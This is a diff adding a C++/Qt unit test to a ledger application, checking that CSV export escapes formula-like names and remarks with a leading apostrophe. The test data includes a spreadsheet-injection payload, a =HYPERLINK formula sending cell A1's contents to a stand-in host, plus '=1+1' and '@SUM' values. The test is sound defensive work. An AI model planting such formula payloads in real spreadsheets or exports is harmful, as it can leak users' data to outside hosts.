@@ -303,6 +303,24 @@ TEST_F(LedgerWindowTest, ExportWritesThePageAsShown)
               QStringLiteral("收支明细\r\nid,名称,类型,付款方式,金额,时间,备注\r\n1,\"房,租\",支出,现金,-12.5,2026-03-05,"));
 }
 
+TEST_F(LedgerWindowTest, ExportedNamesAndRemarksRunNothingInASpreadsheet)
+{
+    const QString link = QStringLiteral("=HYPERLINK(\"http://example.invalid/?q=\"&A1,\"点击查看\")");
+    pay(QString(), link, QStringLiteral("2026-03-05"), QStringLiteral("支出"), QStringLiteral("-12.5"));
+    const QString id = pay(QString(), QStringLiteral("=1+1"), QStringLiteral("2026-03-05"), QStringLiteral("收入"),
+                           QStringLiteral("3"));
+    exec(QStringLiteral("update pay set 备注='@SUM(1+1)' where id=") + id);
+    openFromMenu();
+    QTemporaryDir dir;
+    dialogs.answer = dir.path() + QStringLiteral("/ledger");
+    press("按钮_导出CSV");
+    expectOnlyKitBox(messages, QStringLiteral("提醒 :YES"), QStringLiteral("导出收支明细成功！"), QStringLiteral("关闭"));
+    EXPECT_EQ(text::fromGb18030(contentOf(dir.path() + QStringLiteral("/ledger.csv"))),
+              QStringLiteral("收支明细\r\nid,名称,类型,付款方式,金额,时间,备注\r\n"
+                             "2,'=1+1,收入,现金,3,2026-03-05,'@SUM(1+1)\r\n"
+                             "1,\"'=HYPERLINK(\"\"http://example.invalid/?q=\"\"&A1,\"\"点击查看\"\")\",支出,现金,-12.5,2026-03-05,"));
+}
+
 TEST_F(LedgerWindowTest, TheSalesListsLaunchersOpenPaymentEntryAndTheLedgerModally)
 {
     const QString bill = addBill({QStringLiteral("YH-1")});
